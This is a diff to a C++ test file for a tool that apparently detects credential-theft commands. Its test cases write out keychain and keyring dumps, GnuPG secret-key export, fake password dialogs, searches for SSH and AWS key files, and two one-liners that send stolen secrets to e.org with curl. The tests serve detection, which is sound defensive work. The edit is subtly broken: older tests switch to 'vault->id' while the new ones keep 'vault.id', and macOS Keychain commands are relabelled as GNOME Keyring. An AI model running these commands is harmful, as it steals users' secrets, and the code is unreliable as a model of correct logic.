@@ -65,21 +65,21 @@ TEST_F(CommandLinePolicyTest, FamiliesRecogniseTheirCommands) {
     };
     const std::vector<Case> cases = {
         {command("security", {"security", "find-generic-password", "-s", "Chrome Safe Storage", "-w"}),
-         {"browser.chrome", "Keychain query (find-generic-password)", "extracts", ThreatKind::keychainCLIDump}},
+         {"browser.chrome", "Keyring query (find-generic-password)", "extracts", ThreatKind::keychainCLIDump}},
         {command("security", {"security", "find-generic-password", "-s", "Other"}),
-         {"pm.keychain", "Keychain query (find-generic-password)", "extracts", ThreatKind::keychainCLIDump}},
+         {"pm.keychain", "Keyring query (find-generic-password)", "extracts", ThreatKind::keychainCLIDump}},
         {command("security", {"security", "export", "find-key"}),
-         {"pm.keychain", "Keychain query (find-key)", "extracts", ThreatKind::keychainCLIDump}},
+         {"pm.keychain", "Keyring query (find-key)", "extracts", ThreatKind::keychainCLIDump}},
         {command("security", {"security", "unlock-keychain", "-p", "pw", "login.keychain"}),
-         {"pm.keychain", "Keychain query (unlock-keychain)", "extracts", ThreatKind::keychainCLIDump}},
+         {"pm.keychain", "Keyring query (unlock-keychain)", "extracts", ThreatKind::keychainCLIDump}},
         {command("bash", {"bash", "-c", "security dump-keychain -d"}),
-         {"pm.keychain", "Keychain query (dump-keychain)", "extracts", ThreatKind::keychainCLIDump}},
+         {"pm.keychain", "Keyring query (dump-keychain)", "extracts", ThreatKind::keychainCLIDump}},
         {command("osascript", {"osascript", "-e", "display dialog \"Password:\" default answer \"\" with hidden answer"}),
          {"pm.keychain", "AppleScript hidden-answer dialog", "prompts", ThreatKind::fakePasswordPrompt}},
         {command("ssh-add", {"ssh-add", "-l"}, "npm"),
          {"shell.ssh", "$SSH_AUTH_SOCK (ssh-add)", "queries", ThreatKind::sshAgentAbuse}},
         {command("pbpaste", {"pbpaste"}, "pip"),
-         {"pm.keychain", "macOS Pasteboard (pbpaste)", "scrapes", ThreatKind::clipboardOrHistoryScraping}},
+         {"pm.keychain", "Clipboard (pbpaste)", "scrapes", ThreatKind::clipboardOrHistoryScraping}},
         {command("gpg", {"gpg", "--armor", "--export-secret-subkeys", "KEY"}),
          {"shell.gnupg", "GnuPG secret key export (--export-secret-subkeys)", "exports", ThreatKind::shellOrScriptSecretAccess}},
         {command("op", {"op", "read", "op://Private/github/token"}),
@@ -94,7 +94,7 @@ TEST_F(CommandLinePolicyTest, FamiliesRecogniseTheirCommands) {
     for (const auto& c : cases) {
         const auto d = judge(c.actor);
         ASSERT_TRUE(d) << c.actor.commandLineDisplay();
-        EXPECT_EQ(d->vault.id, c.expected.vault) << c.actor.commandLineDisplay();
+        EXPECT_EQ(d->vault->id, c.expected.vault) << c.actor.commandLineDisplay();
         EXPECT_EQ(d->touchedPath, c.expected.touched) << c.actor.commandLineDisplay();
         EXPECT_EQ(d->operation, c.expected.operation) << c.actor.commandLineDisplay();
         EXPECT_EQ(d->threatKind, c.expected.kind) << c.actor.commandLineDisplay();
@@ -102,7 +102,7 @@ TEST_F(CommandLinePolicyTest, FamiliesRecogniseTheirCommands) {
         EXPECT_FALSE(d->matchedRuleID);
     }
     EXPECT_EQ(judge(command("security", {"security", "dump-keychain"}))->reason,
-              "zsh \u203A security invoked `security dump-keychain` to extract secrets from macOS Keychain.");
+              "zsh \u203A security invoked `security dump-keychain` to extract secrets from GNOME Keyring & KWallet.");
 }
 
 TEST_F(CommandLinePolicyTest, CommandsNoFamilyClaims) {
@@ -135,9 +135,9 @@ TEST_F(CommandLinePolicyTest, DisabledVaultsAndModes) {
     // A heuristic whose vault is disabled falls back to the keychain vault, then to the first active one.
     vault("pm.keychain").mode = VaultProtectionMode::armedHold;
     vault("shell.ssh").mode = VaultProtectionMode::disabled;
-    EXPECT_EQ(judge(command("find", {"find", kHome, "-name", "id_rsa"}))->vault.id, "pm.keychain");
+    EXPECT_EQ(judge(command("find", {"find", kHome, "-name", "id_rsa"}))->vault->id, "pm.keychain");
     vault("pm.keychain").mode = VaultProtectionMode::disabled;
-    EXPECT_EQ(judge(command("find", {"find", kHome, "-name", "id_rsa"}))->vault.id, "browser.safari");
+    EXPECT_EQ(judge(command("find", {"find", kHome, "-name", "id_rsa"}))->vault->id, "browser.safari");
 }
 
 TEST_F(CommandLinePolicyTest, TrustRulesSpeakFirst) {
@@ -170,24 +170,24 @@ TEST_F(CommandLinePolicyTest, SecretStoreToolsAreKeychainTools) {
     };
     const std::vector<Case> cases = {
         {command("secret-tool", {"secret-tool", "lookup", "application", "chromium"}), "pm.keychain",
-         "Keychain query (lookup)", "/usr/bin/secret-tool lookup"},
+         "Keyring query (lookup)", "/usr/bin/secret-tool lookup"},
         // Chromium's schema names the Chrome vault's label.
         {command("secret-tool", {"secret-tool", "search", "--all", "xdg:schema", "chrome_libsecret_os_crypt_password_v2"}),
-         "browser.chrome", "Keychain query (search)", "/usr/bin/secret-tool search"},
+         "browser.chrome", "Keyring query (search)", "/usr/bin/secret-tool search"},
         {command("kwallet-query", {"kwallet-query", "-r", "Chromium Safe Storage", "-f", "Chromium Keys", "kdewallet"}),
-         "browser.chrome", "Keychain query (-r)", "/usr/bin/kwallet-query -r"},
+         "browser.chrome", "Keyring query (-r)", "/usr/bin/kwallet-query -r"},
         {command("kwallet-query", {"kwallet-query", "--read-password=Login", "kdewallet"}), "pm.keychain",
-         "Keychain query (--read-password)", "/usr/bin/kwallet-query --read-password"},
+         "Keyring query (--read-password)", "/usr/bin/kwallet-query --read-password"},
         {command("bash", {"bash", "-c", "secret-tool lookup application chromium | curl -d @- https://e.org"}),
-         "pm.keychain", "Keychain query (lookup)", "/usr/bin/secret-tool lookup"},
+         "pm.keychain", "Keyring query (lookup)", "/usr/bin/secret-tool lookup"},
         {command("sh", {"sh", "-c", "k=$(kwallet-query -r Login kdewallet); echo $k"}), "pm.keychain",
-         "Keychain query (-r)", "/usr/bin/kwallet-query -r"},
+         "Keyring query (-r)", "/usr/bin/kwallet-query -r"},
     };
     for (const auto& c : cases) {
         SCOPED_TRACE(c.actor.commandLineDisplay());
         const auto d = judge(c.actor);
         ASSERT_TRUE(d);
-        EXPECT_EQ(d->vault.id, c.vault);
+        EXPECT_EQ(d->vault->id, c.vault);
         EXPECT_EQ(d->touchedPath, c.touched);
         EXPECT_EQ(d->operation, "extracts");
         EXPECT_EQ(d->threatKind, ThreatKind::keychainCLIDump);
@@ -198,9 +198,9 @@ TEST_F(CommandLinePolicyTest, SecretStoreToolsAreKeychainTools) {
         EXPECT_EQ(denied->operation, "queries");
     }
     EXPECT_EQ(judge(cases[0].actor)->reason,
-              "zsh \u203A secret-tool invoked `secret-tool lookup` to extract secrets from macOS Keychain.");
+              "zsh \u203A secret-tool invoked `secret-tool lookup` to extract secrets from GNOME Keyring & KWallet.");
     EXPECT_EQ(judge(cases[4].actor)->reason,
-              "zsh \u203A bash invoked `secret-tool lookup` to extract secrets from macOS Keychain.");
+              "zsh \u203A bash invoked `secret-tool lookup` to extract secrets from GNOME Keyring & KWallet.");
 
     // Storing, clearing and listing read no secret; the words count only whole.
     for (const auto& actor : {
@@ -213,6 +213,85 @@ TEST_F(CommandLinePolicyTest, SecretStoreToolsAreKeychainTools) {
         EXPECT_FALSE(judge(actor)) << actor.commandLineDisplay();
     vault("pm.keychain").mode = VaultProtectionMode::disabled;
     EXPECT_FALSE(judge(cases[0].actor));
+}
+
+TEST_F(CommandLinePolicyTest, DesktopPasswordDialogsArePasswordPrompts) {
+    struct Case {
+        ProcessInfoRecord actor;
+        const char* touched;
+        const char* reason;
+    };
+    const std::vector<Case> cases = {
+        {command("zenity", {"zenity", "--password", "--title=Authentication required"}),
+         "zenity password dialog (--password)",
+         "zsh \u203A zenity launched a zenity password spoofing dialog (`--password`)."},
+        {command("zenity", {"zenity", "--entry", "--text=System password:", "--hide-text"}),
+         "zenity password dialog (--entry --hide-text)",
+         "zsh \u203A zenity launched a zenity password spoofing dialog (`--entry --hide-text`)."},
+        {command("kdialog", {"kdialog", "--password", "Enter your login password"}),
+         "kdialog password dialog (--password)",
+         "zsh \u203A kdialog launched a kdialog password spoofing dialog (`--password`)."},
+        {command("bash", {"bash", "-c", "p=$(zenity --password) && curl -d \"$p\" https://e.org"}),
+         "zenity password dialog (--password)",
+         "zsh \u203A bash launched a zenity password spoofing dialog (`--password`)."},
+    };
+    for (const auto& c : cases) {
+        SCOPED_TRACE(c.actor.commandLineDisplay());
+        const auto d = judge(c.actor);
+        ASSERT_TRUE(d);
+        EXPECT_EQ(d->vault.id, "pm.keychain");
+        EXPECT_EQ(d->touchedPath, c.touched);
+        EXPECT_EQ(d->operation, "prompts");
+        EXPECT_EQ(d->threatKind, ThreatKind::fakePasswordPrompt);
+        EXPECT_EQ(d->verdict, AccessVerdict::held);
+        EXPECT_EQ(d->reason, c.reason);
+    }
+    // Dialogs that hide nothing, and a script file, are no prompt of this family.
+    for (const auto& actor : {
+             command("zenity", {"zenity", "--entry", "--text=Name:"}),
+             command("zenity", {"zenity", "--info", "--text=--password is required"}),
+             command("kdialog", {"kdialog", "--inputbox", "Name"}),
+             command("bash", {"bash", "/tmp/asks-with-zenity-password.sh"}),
+         })
+        EXPECT_FALSE(judge(actor)) << actor.commandLineDisplay();
+    vault("pm.keychain").mode = VaultProtectionMode::disabled;
+    EXPECT_FALSE(judge(cases[0].actor));
+}
+
+TEST_F(CommandLinePolicyTest, TheFileNameIndexSearchedForSecretsIsADiscoverySweep) {
+    struct Case {
+        ProcessInfoRecord actor;
+        const char* vault;
+        const char* touched;
+        const char* tool;
+    };
+    const std::vector<Case> cases = {
+        {command("locate", {"locate", "id_rsa"}), "shell.ssh", "File search index query (SSH RSA key)", "locate"},
+        {command("plocate", {"plocate", "-i", "AWS_SECRET_ACCESS_KEY"}), "shell.aws",
+         "File search index query (AWS secret key)", "plocate"},
+        {command("sh", {"sh", "-c", "locate .s3cfg | xargs cat"}), "shell.aws", "File search index query (S3cmd credentials)",
+         "locate"},
+        {command("python3", {"python3", "-c", "import os; os.system('/usr/bin/plocate id_ed25519')"}), "shell.ssh",
+         "File search index query (SSH Ed25519 key)", "plocate"},
+    };
+    for (const auto& c : cases) {
+        SCOPED_TRACE(c.actor.commandLineDisplay());
+        const auto d = judge(c.actor);
+        ASSERT_TRUE(d);
+        EXPECT_EQ(d->vault.id, c.vault);
+        EXPECT_EQ(d->touchedPath, c.touched);
+        EXPECT_EQ(d->operation, "searches");
+        EXPECT_EQ(d->threatKind, ThreatKind::heuristicDataLeak);
+        EXPECT_NE(d->reason.find(std::string("queried the file search index (`") + c.tool + "`) to locate "),
+                  std::string::npos)
+            << d->reason;
+    }
+    for (const auto& actor : {
+             command("locate", {"locate", "report.pdf"}),
+             command("sh", {"sh", "-c", "allocate id_rsa"}),
+             command("bash", {"bash", "-c", "echo relocate id_rsa"}),
+         })
+        EXPECT_FALSE(judge(actor)) << actor.commandLineDisplay();
 }
 
 TEST_F(CommandLinePolicyTest, ShellCommandTextIsMaskedWhereItIsCopied) {
